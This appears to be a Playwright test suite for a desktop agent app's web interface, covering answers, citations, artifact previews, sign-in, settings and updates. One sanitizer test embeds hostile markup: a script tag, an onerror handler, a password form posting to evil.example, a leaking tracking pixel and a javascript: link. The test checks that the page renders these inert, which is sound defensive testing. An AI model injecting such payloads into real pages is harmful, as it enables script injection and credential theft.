// Answers, citations, artifacts, account, settings and the update chip in the
// built page, driven in Debian's Chromium against the loopback stand-in.
import assert from 'node:assert/strict';
import { copyFile, mkdir, mkdtemp, rm, writeFile } from 'node:fs/promises';
import { tmpdir } from 'node:os';
import { dirname, join, resolve } from 'node:path';
import { after, before, beforeEach, describe, it } from 'node:test';
import { fileURLToPath } from 'node:url';
import { chromium } from 'playwright-core';
import { recordPolicyViolations, startFakeBackend } from './fake_backend.mjs';

const here = dirname(fileURLToPath(import.meta.url));
const dist = resolve(here, '../../dist');
const fixtures = resolve(here, 'fixtures');
const shots = resolve(here, '../../test-results/screenshots');
const chromiumPath = process.env.NORVA_CHROMIUM ?? '/usr/bin/chromium';

let browser;
// Content-Security-Policy violations of every page of the file: none expected.
const policyViolations = [];
let backend;
let page;
let runDir;
let assetRoot;

async function openPage({ language = 'zh', size = { width: 1180, height: 860 }, prepare, storage = {} } = {}) {
  backend = await startFakeBackend({ dist, assetRoot });
  backend.browserStatus = { state: 'connected', managed: false };
  if (prepare) await prepare(backend);
  const context = await browser.newContext({ viewport: size });
  await recordPolicyViolations(context, policyViolations);
  await context.addInitScript(
    ([lang, stored]) => {
      if (!window.sessionStorage.getItem('seeded')) {
        window.sessionStorage.setItem('seeded', '1');
        window.localStorage.setItem('norva-language', lang);
        for (const [key, value] of Object.entries(stored)) window.localStorage.setItem(key, value);
      }
    },
    [language, storage],
  );
  page = await context.newPage();
  await page.goto(`${backend.url}/#k=${backend.key}`);
  await page.waitForSelector('.shell');
  if (backend.tasks.size) await page.click('.task-row-open >> nth=0');
  return page;
}

async function shot(name) {
  await mkdir(shots, { recursive: true });
  const size = page.viewportSize();
  await page.screenshot({ path: join(shots, `${name}-${size.width}.png`) });
  if (size.width === 700) return;
  await page.setViewportSize({ width: 700, height: 760 });
  await page.waitForTimeout(150);
  await page.screenshot({ path: join(shots, `${name}-700.png`) });
  await page.setViewportSize(size);
  await page.waitForTimeout(150);
}

async function until(check, message) {
  for (let i = 0; i < 400; i += 1) {
    if (await check()) return;
    await new Promise((done) => setTimeout(done, 25));
  }
  assert.fail(message);
}

function completedTask(b, fields = {}) {
  const task = b.addTask({
    status: 'completed',
    task: '调研咖啡店',
    started_at: Date.now() - 60_000,
    finished_at: Date.now(),
    run_dir: runDir,
    ...fields,
  });
  b.events.get(task.task_id).push(
    { task_id: task.task_id, kind: 'queued', text: 'task queued', sequence: 1, created_at: Date.now() - 60_000 },
    { task_id: task.task_id, kind: 'started', text: '', sequence: 2, run_id: task.run_id, task: task.task, model: 'gpt-test', created_at: Date.now() - 59_000 },
    { task_id: task.task_id, kind: 'completed', text: '', sequence: 3, created_at: Date.now() },
  );
  return task;
}

const notes = () => [
  {
    note_id: 'n-photo',
    site: 'xhs',
    title: '街角咖啡',
    content: '一家安静的咖啡店。\n靠窗的位置很好。',
    author: { name: '小林', url: 'https://www.xiaohongshu.com/user/1' },
    stats: { likes: 1234, collects: 56, comments: 7 },
    url: 'https://www.xiaohongshu.com/explore/n-photo',
    posted_at: '2025-03-04T10:00:00Z',
    comments: [{ comment_id: 'c1', author: '阿青', text: '去过，很好。', likes: 12, is_author: false, replies: [{ comment_id: 'c2', author: '小林', text: '谢谢！', is_author: true }] }],
    media: [
      { kind: 'image', src: join(runDir, 'media/photo.jpg'), ratio: '8:5' },
      { kind: 'image', src: 'cover.jpg', ratio: '3:4' },
    ],
    media_dir: 'media',
  },
  {
    note_id: 'n-video',
    site: 'xhs',
    title: '拉花教程',
    stats: { likes: 99 },
    media: [{ kind: 'video', src: join(runDir, 'media/clip.mp4'), poster: join(runDir, 'media/cover.jpg'), dur: '0:03' }],
  },
  {
    note_id: 'n-video2',
    site: 'xhs',
    title: '第二个视频',
    media: [{ kind: 'video', src: join(runDir, 'media/clip.mp4'), poster: join(runDir, 'media/cover.jpg'), dur: '0:03' }],
  },
  { note_id: 'n-broken', site: 'xhs', title: '坏图', media: [{ kind: 'image', src: join(runDir, 'media/missing.jpg') }] },
  { note_id: 'instagram:Cx1', site: 'instagram', title: 'Morning latte', excerpt: 'latte art at dawn' },
];

before(async () => {
  browser = await chromium.launch({
    executablePath: chromiumPath,
    args: ['--no-sandbox', '--disable-gpu', '--no-first-run', '--disable-background-networking', '--disable-component-update', '--disable-sync', '--autoplay-policy=no-user-gesture-required'],
  });
  assetRoot = await mkdtemp(join(tmpdir(), 'norva-views-'));
  runDir = join(assetRoot, 'runs', 'run-1');
  await mkdir(join(runDir, 'media'), { recursive: true });
  for (const name of ['photo.jpg', 'cover.jpg', 'clip.mp4']) await copyFile(join(fixtures, name), join(runDir, 'media', name));
});

after(async () => {
  assert.deepEqual(policyViolations, [], 'the page broke its Content-Security-Policy');
  await page?.context().close();
  await backend?.close();
  await browser?.close();
  await rm(assetRoot, { recursive: true, force: true });
});

beforeEach(async () => {
  await page?.context().close();
  await backend?.close();
  page = null;
  backend = null;
});

describe('answers and citations', () => {
  it('renders a hostile answer inert: nothing runs, no image loads, the composer still sends', async () => {
    let task;
    await openPage({
      prepare: (b) => {
        const pixel = `${b.url}/pixel.png?leak=secret`;
        task = completedTask(b, {
          final_text: [
            '## 结果',
            '<script>window.ran = "script"</script>',
            '<img src="x" onerror="window.ran = \'img\'">',
            '<style>.shell { display: none !important }</style>',
            '<form action="https://evil.example/"><input name="pw"><button id="composer-send" type="submit">假按钮</button></form>',
            `![pixel](${pixel})`,
            '[点我](javascript:window.ran=1) 和 [官网](https://example.com)',
            '| 店 | 评分 |\n|---|---|\n| 街角 | 4.8 |',
            '- [x] 已去过\n- [ ] 待去',
            '```\ncode block\n```',
          ].join('\n\n'),
        });
        b.notes.set(task.task_id, notes());
      },
    });
    await page.waitForSelector('.conv-answer table');
    assert.equal(await page.evaluate(() => window.ran), undefined);
    assert.equal(await page.locator('[id="composer-send"]').count(), 1);
    assert.ok(await page.isVisible('.shell'));
    assert.equal(await page.locator('.conv-answer img, .conv-answer style, .conv-answer form, .conv-answer button').count(), 0);
    assert.equal(await page.locator('.conv-answer input[type="checkbox"][disabled]').count(), 2);
    assert.equal(await page.textContent('.conv-answer pre code'), 'code block\n');
    const anchors = await page.$$eval('.conv-answer a', (list) => list.map((a) => [a.getAttribute('target'), a.getAttribute('rel'), a.getAttribute('href')]));
    assert.ok(anchors.length >= 1);
    for (const [target, rel, href] of anchors) {
      assert.equal(target, '_blank');
      assert.equal(rel, 'noopener noreferrer');
      assert.ok(!String(href).startsWith('javascript'));
    }
    await page.fill('#composer-input', '再找两家');
    await page.click('#composer-send');
    await until(async () => backend.callsOf('agent_task_reply').length === 1, 'the composer did not send');
    // The sanitizer parses the hostile markup in an inert document, where the
    // page's policy refuses its inline handler and style: nothing else.
    const refused = policyViolations.splice(0);
    assert.ok(refused.every((text) => /^(script-src-attr|style-src-elem) inline /.test(text)), refused.join('\n'));
    assert.ok(!backend.requests.some((path) => path === '/pixel.png'), 'the remote image was requested');
  });

  it('turns registered citations into pills with a hover card and a viewer', async () => {
    await openPage({
      prepare: (b) => {
        const task = completedTask(b, {
          final_text:
            '推荐 [街角咖啡](note:n-photo)，还有 [拉花](note:n-video)。\n\n未收录：[旧帖](note:gone)。Instagram：[latte](https://www.instagram.com/p/Cx1/) 与 [别的](https://www.instagram.com/p/Zz9/)。',
        });
        b.notes.set(task.task_id, notes());
      },
    });
    await page.waitForSelector('[data-note-cite="n-photo"]');
    assert.equal(await page.locator('.conv-answer [data-note-cite]').count(), 3);
    assert.match(await page.textContent('.conv-answer'), /未收录：旧帖。/);
    assert.equal(await page.locator('.conv-answer [data-note-cite="instagram:Cx1"]').count(), 1);
    assert.equal(await page.locator('.conv-answer a[href="https://www.instagram.com/p/Zz9/"]').count(), 1);

    // Near the top of the window the card opens below the pill.
    await page.hover('[data-note-cite="n-photo"] .note-cite');
    await page.waitForSelector('.note-cite-pop .note-card');
    const pop = await page.$eval('.note-cite-pop', (node) => ({ transform: node.style.transform, top: node.getBoundingClientRect().top }));
    const pill = await page.$eval('[data-note-cite="n-photo"]', (node) => node.getBoundingClientRect().bottom);
    assert.match(pop.transform, /^translate\(-50%, 0(px)?\)$/);
    assert.ok(pop.top >= pill, 'the card is not below the pill');
    await shot('citation-hover-card');

    // At the right edge its centre stays 112 px inside the window.
    await page.mouse.move(5, 5);
    await until(async () => (await page.locator('.note-cite-pop').count()) === 0, 'the hover card stayed');
    await page.$eval('[data-note-cite="n-video"]', (node) => Object.assign(node.style, { position: 'fixed', right: '0', top: '600px' }));
    await page.hover('[data-note-cite="n-video"] .note-cite');
    await page.waitForSelector('[data-note-cite="n-video"] .note-cite-pop');
    const edge = await page.$eval('[data-note-cite="n-video"] .note-cite-pop', (node) => ({
      left: parseFloat(node.style.left),
      width: window.innerWidth,
      transform: node.style.transform,
    }));
    assert.equal(edge.left, edge.width - 112);
    assert.equal(edge.transform, 'translate(-50%, -100%)');
    await page.mouse.move(5, 5);

    // The viewer closes on Escape and on the backdrop, not inside the panel.
    await page.click('[data-note-cite="n-photo"] .note-cite');
    await page.waitForSelector('.note-viewer .note-viewer-panel');
    assert.match(await page.textContent('.note-view__comments-head'), /共 7 条评论/);
    await page.waitForFunction(() => [...document.querySelectorAll('.note-gallery__frame:not([hidden]) img')].every((img) => img.complete && img.naturalWidth > 0));
    await shot('note-viewer');
    await page.click('.note-view__title');
    assert.equal(await page.locator('.note-viewer').count(), 1);
    await page.keyboard.press('Escape');
    assert.equal(await page.locator('.note-viewer').count(), 0);
    await page.click('[data-note-cite="n-photo"] .note-cite');
    await page.mouse.click(8, 430);
    assert.equal(await page.locator('.note-viewer').count(), 0);
  });

  it('plays local videos inline one at a time and marks a broken image', async () => {
    await openPage({
      prepare: (b) => {
        const task = completedTask(b, { final_text: '见素材。' });
        b.notes.set(task.task_id, notes());
      },
    });
    await page.click('.social-materials__summary >> nth=0');
    for (const summary of await page.$$('.social-materials__group:not([open]) > summary')) await summary.click();
    await page.waitForSelector('[data-note-open="n-video"] [data-note-play]');
    await page.click('[data-note-open="n-video"] [data-note-play]');
    await page.waitForSelector('[data-note-open="n-video"] video.note-media__video');
    assert.equal(await page.locator('.note-viewer').count(), 0);
    const playing = (id) =>
      page.$eval(`[data-note-open="${id}"] video.note-media__video`, (video) => !video.paused && video.currentTime > 0);
    await until(() => playing('n-video'), 'the first video does not play');
    await page.click('[data-note-open="n-video2"] [data-note-play]');
    await until(() => playing('n-video2'), 'the second video does not play');
    await until(async () => !(await playing('n-video')), 'the first video kept playing');
    await until(async () => (await page.locator('[data-note-open="n-broken"] .note-media__unavailable').count()) === 1, 'no broken-image notice');
    assert.equal(await page.textContent('[data-note-open="n-broken"] .note-media__unavailable'), '图片暂不可用');
  });
});

const csvText = ['城市,店名,评分', ...Array.from({ length: 599 }, (_, i) => `上海,店${i},${(i % 5) + 1}`)].join('\n');
const workbook = {
  sheets: ['汇总', '上海', '北京'].map((name) => ({ name, truncated: false, rows: [['店', '评分'], [`${name}店`, '4.5']] })),
  sheet_count: 5,
  truncated: true,
};
const pdf = `%PDF-1.4
1 0 obj<</Type/Catalog/Pages 2 0 R>>endobj
2 0 obj<</Type/Pages/Kids[3 0 R]/Count 1>>endobj
3 0 obj<</Type/Page/Parent 2 0 R/MediaBox[0 0 300 200]/Contents 4 0 R/Resources<</Font<</F1 5 0 R>>>>>>endobj
4 0 obj<</Length 44>>stream
BT /F1 18 Tf 40 100 Td (norva report) Tj ET
endstream endobj
5 0 obj<</Type/Font/Subtype/Type1/BaseFont/Helvetica>>endobj
trailer<</Root 1 0 R>>
%%EOF`;

function artifactFixtures(b, taskId) {
  const files = [
    ['outputs/report.md', 'markdown', '# 咖啡店报告\n\n- [x] 实地走访\n- [ ] 补充价格\n\n| 店 | 评分 |\n|---|---|\n| 街角 | 4.8 |\n\n![img](https://example.com/x.png)'],
    ['outputs/shops.csv', 'csv', csvText],
    ['outputs/shops.tsv', 'csv', '店\t地址\n街角\t上海, 静安'],
    ['outputs/data.json', 'text', '{"shops":[{"name":"街角","score":4.8}]}'],
    ['outputs/book.xlsx', 'spreadsheet', JSON.stringify(workbook)],
    ['outputs/report.pdf', 'pdf', Buffer.from(pdf)],
    ['outputs/chart.png', 'image', null],
    ['outputs/memo.docx', null, null],
    ['artifacts/raw.jsonl', 'text', '{"a":1}\n{"a":2}'],
    ['artifacts/legacy.txt', 'text', null],
  ];
  const list = files.map(([relative, kind], index) => {
    const name = relative.split('/').pop();
    const extension = name.split('.').pop().toUpperCase();
    return {
      turn_index: 0,
      name,
      path: join(runDir, relative),
      relative_path: relative,
      kind: extension,
      size_bytes: 1000 + index * 5000,
      version: 'v1',
      preview_kind: kind,
    };
  });
  b.artifacts.set(taskId, list);
  for (const [relative, kind, content] of files) {
    if (!kind) continue;
    const path = join(runDir, relative);
    if (relative.endsWith('legacy.txt')) b.previews.set(path, { error: `artifact is not valid UTF-8: ${path}` });
    else if (kind === 'image') b.previews.set(path, { file: join(fixtures, 'chart.png') });
    else b.previews.set(path, { bytes: Buffer.isBuffer(content) ? content : Buffer.from(content, 'utf8') });
  }
}

async function loadImageBytes(b) {
  const { readFile } = await import('node:fs/promises');
  for (const answer of b.previews.values()) if (answer.file) answer.bytes = await readFile(answer.file);
}

async function openPreview(name) {
  await page.click(`.artifact-card:has(.artifact-card__name:text-is("${name}")) [data-artifact-preview]`);
  await page.waitForSelector('.artifact-preview__body > :not(.artifact-preview__state:not(.artifact-preview__state--error))');
}

describe('artifacts', () => {
  it('shows cards, folds intermediates and previews every kind', async () => {
    let taskId;
    await openPage({
      prepare: async (b) => {
        taskId = completedTask(b, { final_text: '文件见下。' }).task_id;
        artifactFixtures(b, taskId);
        await loadImageBytes(b);
      },
    });
    await page.waitForSelector('.artifact-card');
    assert.equal(await page.textContent('.artifact-intermediates > summary'), '中间文件（2）');
    assert.equal(await page.locator('.turn > .artifact-cards .artifact-card').count(), 8);
    assert.equal(await page.locator('.artifact-card:has-text("memo.docx") .artifact-card__main--static').count(), 1);
    assert.equal(await page.locator('.artifact-card:has-text("memo.docx") [data-artifact-preview]').count(), 0);

    await openPreview('shops.csv');
    assert.equal(await page.locator('.artifact-preview__sheet tbody tr').count(), 500);
    assert.equal(await page.textContent('.artifact-preview__limit'), '预览最多显示 500 行、80 列');
    await shot('preview-csv');
    // A second click on the open preview does nothing.
    const requests = backend.callsOf('agent_task_artifact_preview').length;
    await page.click('.artifact-card.is-previewing [data-artifact-preview]');
    await page.waitForTimeout(150);
    assert.equal(backend.callsOf('agent_task_artifact_preview').length, requests);

    await openPreview('shops.tsv');
    assert.deepEqual(await page.$$eval('.artifact-preview__sheet tr:first-child th[scope="col"]', (cells) => cells.map((c) => c.textContent)), ['店', '地址']);
    assert.equal(await page.textContent('.artifact-preview__sheet tr:nth-child(2) td:last-child'), '上海, 静安');

    await openPreview('data.json');
    assert.equal(await page.textContent('.artifact-preview__text'), '{\n  "shops": [\n    {\n      "name": "街角",\n      "score": 4.8\n    }\n  ]\n}');
    await shot('preview-json');

    await openPreview('report.md');
    assert.equal(await page.locator('.artifact-preview__markdown img').count(), 0);
    assert.equal(await page.locator('.artifact-preview__markdown input[type="checkbox"]').count(), 2);
    await shot('preview-markdown');

    await openPreview('book.xlsx');
    assert.equal(await page.locator('[role="tab"]').count(), 3);
    assert.match(await page.textContent('.artifact-preview__workbook-limit'), /显示 3\/5 个工作表/);
    await page.focus('#artifact-preview-sheet-tab-0');
    await page.keyboard.press('ArrowLeft');
    await until(async () => (await page.getAttribute('#artifact-preview-sheet-tab-2', 'aria-selected')) === 'true', 'ArrowLeft did not wrap');
    await shot('preview-workbook');

    await openPreview('report.pdf');
    assert.match(await page.getAttribute('.artifact-preview__pdf', 'data'), /^blob:/);
    await shot('preview-pdf');

    await openPreview('chart.png');
    const blobUrl = await page.getAttribute('.artifact-preview__image', 'src');
    assert.match(blobUrl, /^blob:/);
    await page.waitForFunction(() => document.querySelector('.artifact-preview__image')?.naturalWidth === 360);
    await shot('preview-image');
    await page.click('[data-artifact-preview-close]');
    assert.equal(await page.locator('.artifact-preview').count(), 0);
    // Loaded as an image: the page's policy lets images, not fetches, read blob: addresses.
    const revoked = await page.evaluate(
      (url) =>
        new Promise((settle) => {
          const probe = new Image();
          probe.onload = () => settle(false);
          probe.onerror = () => settle(true);
          probe.src = url;
        }),
      blobUrl,
    );
    assert.ok(revoked, 'the object URL was not revoked');
    assert.equal(await page.evaluate(() => document.activeElement?.closest('.artifact-card')?.querySelector('.artifact-card__name')?.textContent), 'chart.png');

    await page.click('.artifact-intermediates > summary');
    await openPreview('legacy.txt');
    assert.equal(await page.textContent('.artifact-preview__state--error > span'), '无法预览');
    assert.match(await page.textContent('.artifact-preview__state--error small'), /artifact is not valid UTF-8: .*legacy\.txt/);
    await shot('preview-error');
  });

  it('loads a stored width of 2000 as 1200', async () => {
    await openPage({
      size: { width: 1900, height: 860 },
      storage: { 'norva.artifact-preview-width.v1': '2000' },
      prepare: async (b) => {
        const taskId = completedTask(b, { final_text: '文件见下。' }).task_id;
        artifactFixtures(b, taskId);
      },
    });
    await page.click('#sidebar-toggle');
    await openPreview('data.json');
    assert.equal(await page.getAttribute('[data-artifact-preview-resize]', 'aria-valuenow'), '1200');
    assert.equal(Math.round(await page.$eval('.artifact-preview', (node) => node.getBoundingClientRect().width)), 1200);
  });

  it('closes the preview with Escape, from inside the preview and from the page', async () => {
    await openPage({
      prepare: (b) => {
        artifactFixtures(b, completedTask(b, { final_text: '文件见下。' }).task_id);
      },
    });
    await page.waitForSelector('.artifact-card');
    await openPreview('shops.csv');
    await page.focus('[data-artifact-preview-resize]');
    await page.keyboard.press('Escape');
    await until(async () => (await page.locator('.artifact-preview').count()) === 0, 'Escape inside the preview left it open');
    await openPreview('report.md');
    await page.evaluate(() => (document.activeElement instanceof HTMLElement ? document.activeElement.blur() : undefined));
    await page.keyboard.press('Escape');
    await until(async () => (await page.locator('.artifact-preview').count()) === 0, 'Escape on the page left it open');
  });

  it('shows the full path with a copy button when no file manager can show the file', async () => {
    let task;
    await openPage({
      prepare: (b) => {
        task = completedTask(b, { final_text: '文件见下。' });
        artifactFixtures(b, task.task_id);
        b.revealFailure = 'failed to reveal: no file manager (xdg-open not found)';
      },
    });
    const card = '.turn > .artifact-cards .artifact-card:has-text("shops.csv")';
    await page.click(`${card} summary`);
    await page.click(`${card} [data-artifact-reveal]`);
    await until(async () => (await page.locator(`${card} .artifact-menu__path`).count()) === 1, 'no path shown');
    assert.equal(await page.textContent(`${card} .artifact-menu__status`), '无法在文件夹中显示文件');
    assert.equal(await page.textContent(`${card} .artifact-menu__path-text`), join(runDir, 'outputs/shops.csv'));
    assert.equal(await page.textContent(`${card} [data-artifact-path-copy]`), '复制路径');
    // The path takes the card's width, its copy button beside it on the same line.
    const box = (selector) => page.locator(selector).boundingBox();
    const [cardBox, menuBox, pathBox, copyBox] = await Promise.all(
      [card, `${card} .artifact-menu__items`, `${card} .artifact-menu__path-text`, `${card} [data-artifact-path-copy]`].map(box),
    );
    assert.ok(Math.abs(menuBox.width - cardBox.width) <= 2, `menu ${menuBox.width} px wide, card ${cardBox.width} px`);
    assert.ok(copyBox.x >= pathBox.x + pathBox.width, 'the copy button is not beside the path');
    assert.ok(copyBox.y < pathBox.y + pathBox.height, 'the copy button is below the path');
    await shot('artifact-reveal-path');
  });

  it('runs the menu: reveal reaches the file manager, Save As failure and cancel, Escape', async () => {
    let task;
    await openPage({
      prepare: (b) => {
        task = completedTask(b, { final_text: '文件见下。' });
        artifactFixtures(b, task.task_id);
      },
    });
    const card = '.turn > .artifact-cards .artifact-card:has-text("shops.csv")';
    await page.click(`${card} summary`);
    await page.click(`${card} [data-artifact-reveal]`);
    await until(async () => backend.callsOf('agent_task_artifact_reveal').length === 1, 'no reveal');
    assert.deepEqual(backend.callsOf('agent_task_artifact_reveal')[0].args, { taskId: task.task_id, path: join(runDir, 'outputs/shops.csv') });
    await until(async () => !(await page.getAttribute(`${card} details`, 'open')), 'the menu stayed open');

    backend.saveAnswer = { error: 'could not copy artifact: disk full', delayMs: 200 };
    await page.click(`${card} summary`);
    await page.click(`${card} [data-artifact-save]`);
    await until(async () => (await page.textContent(`${card} [data-artifact-save]`)) === '保存中…', 'no saving state');
    await until(async () => (await page.locator(`${card} .artifact-menu__status`).count()) === 1, 'no failure line');
    assert.equal(await page.textContent(`${card} .artifact-menu__status`), '保存失败');
    assert.ok(await page.getAttribute(`${card} details`, 'open') !== null);
    await shot('artifact-menu-failed');

    backend.saveAnswer = { path: null };
    await page.click(`${card} [data-artifact-save]`);
    await until(async () => backend.callsOf('agent_task_artifact_save_as').length === 2, 'no second save');
    await until(async () => (await page.textContent(`${card} [data-artifact-save]`)) === '另存为', 'still saving');
    assert.equal(await page.textContent(`${card} .artifact-menu__status`), '保存失败');

    await page.click(`${card} summary`);
    if ((await page.getAttribute(`${card} details`, 'open')) === null) await page.click(`${card} summary`);
    await page.keyboard.press('Escape');
    assert.equal(await page.getAttribute(`${card} details`, 'open'), null);
    assert.equal(await page.evaluate(() => document.activeElement?.tagName), 'SUMMARY');
    assert.match(await page.evaluate(() => document.activeElement?.getAttribute('aria-label') ?? ''), /shops\.csv 的更多操作/);
  });
});

describe('account', () => {
  it('signs in by SMS against the stand-in, selects the hosted model and signs out even when logout fails', async () => {
    await openPage({
      prepare: (b) => {
        b.models.unshift({
          provider: 'norva',
          provider_display_name: 'norva',
          display_name: 'norva agent',
          model_id: 'norva-agent',
          default_model: 'norva-agent',
          has_key: false,
          recommended: true,
        });
      },
    });
    assert.equal(await page.textContent('#auth-toggle'), '登录');
    await page.click('#auth-toggle');
    await shot('account-signed-out');
    await page.click('#auth-start-login');
    await page.fill('#auth-phone', '238 0000 0000');
    await page.click('#auth-phone-form button[type="submit"]');
    assert.equal(await page.textContent('.auth-error'), '请输入有效的中国大陆手机号。');
    assert.equal(backend.callsOf('auth_sms_send').length, 0);

    await page.fill('#auth-phone', '138 0000 0000');
    await page.click('#auth-phone-form button[type="submit"]');
    await page.waitForSelector('#auth-code');
    assert.equal(backend.callsOf('auth_sms_send')[0].args.phone, '138 0000 0000');
    assert.equal(await page.textContent('#auth-resend'), '60 秒后重发');
    assert.ok(await page.isDisabled('#auth-resend'));
    await until(async () => (await page.textContent('#auth-resend')) === '59 秒后重发', 'the countdown does not tick');
    assert.match(await page.textContent('.auth-popover'), /6 位验证码已发送至 \+86 138 0000 0000。/);

    await page.fill('#auth-code', '1a2b3c');
    assert.equal(await page.inputValue('#auth-code'), '123');
    await page.fill('#auth-code', '12345678');
    assert.equal(await page.inputValue('#auth-code'), '123456');
    await page.click('#auth-code-form button[type="submit"]');
    await until(async () => (await page.locator('.auth-error').count()) === 1, 'no error for a wrong code');
    assert.equal(await page.textContent('.auth-error'), '验证码不正确。');
    await shot('account-code');

    await page.fill('#auth-code', '246810');
    await page.click('#auth-code-form button[type="submit"]');
    await until(async () => (await page.textContent('#auth-toggle')).includes('138****0000'), 'no signed-in chip');
    await until(async () => backend.callsOf('agent_set_default_model').some((call) => call.args.provider === 'norva'), 'hosted model not chosen');
    assert.ok(await page.$('.auth-model-picker'));
    await shot('account-signed-in');

    backend.logoutFailure = 'failed to call logout endpoint: status 502';
    await page.click('#auth-logout');
    await until(async () => (await page.textContent('#auth-toggle')) === '登录', 'still signed in');
    assert.equal(await page.textContent('.auth-error'), '请求失败，请检查网络后重试。');
  });

  it('without a cloud service offers the model picker with a note', async () => {
    await openPage({ prepare: (b) => (b.session = { ...b.session, cloud_available: false }) });
    await page.click('#auth-toggle');
    await page.waitForSelector('.auth-no-cloud');
    assert.ok(await page.$('.auth-model-picker #agent-own-key'));
    assert.equal(await page.locator('#auth-start-login, #auth-google-login').count(), 0);
  });
});

describe('settings', () => {
  it('writes the output directory and the source, and switches language for good', async () => {
    await openPage();
    await page.click('#settings-toggle');
    await page.waitForSelector('#settings-output-dir');
    await shot('settings-popover');
    await page.fill('#settings-output-dir', 'research/out');
    await page.press('#settings-output-dir', 'Enter');
    await until(async () => (await page.inputValue('#settings-output-dir')) === '/home/tester/research/out', 'no absolute path');
    assert.deepEqual(backend.callsOf('config_set').at(-1).args, { key: 'runs.dir', value: 'research/out' });
    await until(async () => (await page.locator('.settings-status').count()) === 1, 'no status');

    await page.fill('#settings-output-dir', '');
    await page.press('#settings-output-dir', 'Enter');
    await until(async () => backend.callsOf('config_unset').length === 1, 'runs.dir not removed');
    assert.deepEqual(backend.callsOf('config_unset')[0].args, { key: 'runs.dir' });
    assert.equal(await page.getAttribute('#settings-output-dir', 'placeholder'), '/tmp/runs');

    // Connected to an ordinary Chrome with nothing running: managed reconnects.
    await page.click('[data-settings-source="managed"]');
    await until(async () => backend.callsOf('cdp_connect').length === 1, 'no reconnect');
    assert.equal(backend.callsOf('cdp_disconnect').length, 1);

    await page.click('[data-settings-lang="en"]');
    assert.equal(await page.textContent('.settings-popover .settings-group-label >> nth=1'), 'general');
    assert.equal(await page.getAttribute('html', 'lang'), 'en');
    await page.goto(`${backend.url}/#k=${backend.key}`);
    await page.waitForSelector('.shell');
    assert.equal(await page.getAttribute('html', 'lang'), 'en');
    assert.equal(await page.getAttribute('#settings-toggle', 'aria-label'), 'settings');
  });

  it('does not reconnect while a task runs, and reports an unreadable config', async () => {
    await openPage({
      prepare: (b) => {
        b.addTask({ status: 'running', started_at: Date.now() });
        b.configFailure = 'failed to parse ~/.norva/config.json: expected value at line 1';
      },
    });
    await page.click('#settings-toggle');
    await page.waitForSelector('.settings-popover .result-error');
    assert.equal(await page.textContent('.settings-popover .result-error'), '无法加载设置。');
    backend.configFailure = null;
    await page.click('#settings-toggle');
    await page.click('#settings-toggle');
    await page.waitForSelector('[data-settings-source="managed"]');
    await page.click('[data-settings-source="managed"]');
    await until(async () => backend.callsOf('config_set').length === 1, 'no write');
    await page.waitForTimeout(300);
    assert.equal(backend.callsOf('cdp_connect').length + backend.callsOf('cdp_disconnect').length, 0);
  });
});

describe('update', () => {
  it('downloads, turns into the restart chip and relaunches once on an idle blur', async () => {
    await openPage({
      prepare: (b) => {
        b.update = { version: '0.7.0' };
        b.installDelayMs = 2500;
      },
    });
    await page.waitForSelector('.update-chip[disabled][role="status"] .update-chip-label:text-is("更新下载中…")');
    await shot('update-downloading');
    await page.waitForSelector('#update-chip');
    assert.equal(await page.textContent('#update-chip .update-chip-label'), '更新');
    await page.hover('#update-chip');
    await until(async () => (await page.$eval('.update-tooltip', (node) => getComputedStyle(node).opacity)) === '1', 'no tooltip');
    assert.equal(await page.textContent('.update-tooltip'), '0.6.6→0.7.0');
    await shot('update-chip');
    await page.evaluate(() => {
      window.dispatchEvent(new Event('blur'));
      window.dispatchEvent(new Event('blur'));
    });
    await until(async () => backend.callsOf('app_relaunch').length === 1, 'no relaunch');
    await page.waitForTimeout(200);
    assert.equal(backend.callsOf('app_relaunch').length, 1);
  });

  it('warns while a task runs, holds back for a draft, and checks once per interval', async () => {
    await openPage({
      prepare: (b) => {
        b.update = { version: '0.7.0' };
        b.installDelayMs = 10;
        b.addTask({ status: 'running', started_at: Date.now() });
      },
    });
    await page.waitForSelector('#update-chip');
    await page.evaluate(() => window.dispatchEvent(new Event('blur')));
    await page.waitForTimeout(200);
    assert.equal(backend.callsOf('app_relaunch').length, 0);
    await page.click('#update-chip');
    await page.waitForSelector('.update-warn');
    assert.match(await page.textContent('.update-warn'), /有任务正在运行/);
    await shot('update-warning');
    await page.click('#update-restart-cancel');
    assert.equal(await page.locator('.update-warn').count(), 0);
    assert.equal(backend.callsOf('plugin:updater|check').length, 1);
  });

  it('starts one check for two focus events inside the interval', async () => {
    await openPage();
    await until(async () => backend.callsOf('plugin:updater|check').length === 1, 'no start-up check');
    await page.evaluate(() => {
      window.dispatchEvent(new Event('focus'));
      window.dispatchEvent(new Event('focus'));
    });
    await until(async () => backend.callsOf('agent_list_models').length >= 3, 'focus did not refresh');
    assert.equal(backend.callsOf('plugin:updater|check').length, 1);
  });

  it('waits for an unsent draft before restarting by itself', async () => {
    await openPage({
      prepare: (b) => {
        b.update = { version: '0.7.0' };
        b.installDelayMs = 600;
      },
    });
    await page.fill('#composer-input', '还没发出的问题');
    await page.waitForSelector('#update-chip');
    await page.evaluate(() => window.dispatchEvent(new Event('blur')));
    await page.waitForTimeout(300);
    assert.equal(backend.callsOf('app_relaunch').length, 0);
    await page.click('#update-chip');
    await until(async () => backend.callsOf('app_relaunch').length === 1, 'the chip did not relaunch');
  });
});
